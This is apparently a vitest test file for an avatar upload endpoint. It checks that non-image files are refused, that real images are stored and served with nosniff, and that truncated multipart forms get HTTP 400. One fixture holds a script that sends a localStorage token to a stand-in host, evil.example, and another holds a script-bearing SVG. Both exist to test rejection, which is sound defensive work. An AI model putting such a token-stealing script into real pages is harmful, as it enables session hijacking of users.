/*
 * Sends hand-built multipart bodies to the avatar upload of a server started once for these tests,
 * and checks the JSON envelope and the stored picture. beforeAll must finish first, because
 * upload() reads the server's address and the member's token from shared variables. Two refusals
 * are kept apart: a complete form whose content is no picture gets HTTP 200 with code 400 inside,
 * while a form that ends too soon gets HTTP 400 itself.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { rawRequest, startRig, type Rig } from './test-http'

let rig: Rig
let member: string

beforeAll(async () => {
  rig = await startRig()
  member = await rig.token('member')
})
afterAll(() => rig.server.close())

const UPLOAD = '/app-api/member/feedback/upload'
const BOUNDARY = '----standinBoundary7MA4YWxk'

const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0xff, 0xd9])
/**
 * latin1 keeps \x89 as the single byte 0x89; the default UTF-8 would write two bytes and spoil the
 * signature.
 */
const PNG = Buffer.concat([Buffer.from('\x89PNG\r\n\x1a\n', 'latin1'), Buffer.from([0, 0, 0, 13])])
const GIF = Buffer.from('GIF89a\x01\x00\x01\x00', 'latin1')
const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.from([4, 0, 0, 0]), Buffer.from('WEBPVP8 ')])
const HTML = Buffer.from('<!doctype html><script>fetch("//evil.example/?t="+localStorage.getItem("storageToken"))</script>')

/**
 * One file part, from its boundary line to the line break after the bytes. The closing boundary is
 * left out, so a part alone serves as an unfinished form.
 */
function part(bytes: Buffer, type: string, filename = 'compressed_image.jpg'): Buffer {
  return Buffer.concat([
    Buffer.from(`--${BOUNDARY}\r\nContent-Disposition: form-data; name="file"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`),
    bytes,
    Buffer.from('\r\n'),
  ])
}

function form(bytes: Buffer, type: string, filename?: string): Buffer {
  return Buffer.concat([part(bytes, type, filename), Buffer.from(`--${BOUNDARY}--\r\n`)])
}

function upload(body: Buffer) {
  // content-length is that of the body actually sent, so a cut form is still a complete HTTP
  // request and only its multipart content is short.
  return rawRequest(rig.server.url + UPLOAD, {
    method: 'POST',
    headers: { Authorization: `Bearer ${member}`, 'content-type': `multipart/form-data; boundary=${BOUNDARY}`, 'content-length': String(body.length) },
    body,
  })
}

const json = (body: Buffer) => JSON.parse(body.toString('utf8')) as { code: number; msg: string; data: { url: string } | null }

describe('the avatar upload', () => {
  it.each([
    { file: 'HTML declared as HTML', bytes: HTML, type: 'text/html', filename: 'a.html' },
    { file: 'HTML declared as a JPEG', bytes: HTML, type: 'image/jpeg', filename: 'compressed_image.jpg' },
    { file: 'an SVG with a script', bytes: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), type: 'image/svg+xml', filename: 'a.svg' },
    { file: 'plain text', bytes: Buffer.from('just some words'), type: 'text/plain', filename: 'a.txt' },
    { file: 'an empty file', bytes: Buffer.alloc(0), type: 'image/jpeg', filename: 'compressed_image.jpg' },
  ])('refuses $file, keeping nothing', async ({ bytes, type, filename }) => {
    const reply = await upload(form(bytes, type, filename))
    expect(reply.status).toBe(200)
    expect(json(reply.body)).toEqual({ code: 400, msg: '只可上載圖片', data: null })
  })

  it.each([
    { kind: 'a JPEG declared as HTML', bytes: JPEG, declared: 'text/html', served: 'image/jpeg', extension: 'jpg' },
    { kind: 'a PNG with no type of its own', bytes: PNG, declared: 'application/octet-stream', served: 'image/png', extension: 'png' },
    { kind: 'a GIF', bytes: GIF, declared: 'image/gif', served: 'image/gif', extension: 'gif' },
    { kind: 'a WebP', bytes: WEBP, declared: 'image/webp', served: 'image/webp', extension: 'webp' },
  ])('keeps $kind and serves it back as $served that no browser may sniff', async ({ bytes, declared, served, extension }) => {
    // No filename is passed, so each picture goes up as compressed_image.jpg; the PNG must still
    // be stored as .png, and the JPEG sent as text/html served as image/jpeg.
    const reply = json((await upload(form(bytes, declared))).body)
    expect(reply.code).toBe(0)
    expect(reply.data?.url).toMatch(new RegExp(`^${rig.server.url}/static/uploads/[0-9a-f]{16}\\.${extension}$`))
    const picture = await rawRequest(reply.data!.url)
    expect(picture.headers['content-type']).toBe(served)
    expect(picture.headers['x-content-type-options']).toBe('nosniff')
    expect(picture.body).toEqual(bytes)
  })

  const whole = form(JPEG, 'image/jpeg')
  // The opening boundary line takes 31 bytes, so 40 ends nine bytes into Content-Disposition.
  // Taking 8 off the part drops its final line break and the last 6 of the 12 JPEG bytes.
  it.each([
    { cut: 'inside the part headers', body: whole.subarray(0, 40) },
    { cut: 'inside the file', body: whole.subarray(0, part(JPEG, 'image/jpeg').length - 8) },
    { cut: 'before the closing boundary', body: part(JPEG, 'image/jpeg') },
    { cut: 'no form at all', body: Buffer.from('this is not a multipart body') },
  ])('answers a form cut $cut with HTTP 400 and the envelope, not the parser’s words', async ({ body }) => {
    const reply = await upload(body)
    expect(reply.status).toBe(400)
    expect(reply.headers['content-type']).toMatch(/^application\/json/)
    expect(json(reply.body)).toEqual({ code: 400, msg: '上載的表單不完整', data: null })
  })

  it('takes a whole form after a cut one', async () => {
    // Stops within the part headers; its reply is ignored because only the next upload matters
    // here.
    await upload(whole.subarray(0, 60))
    expect(json((await upload(whole)).body).code).toBe(0)
  })
})
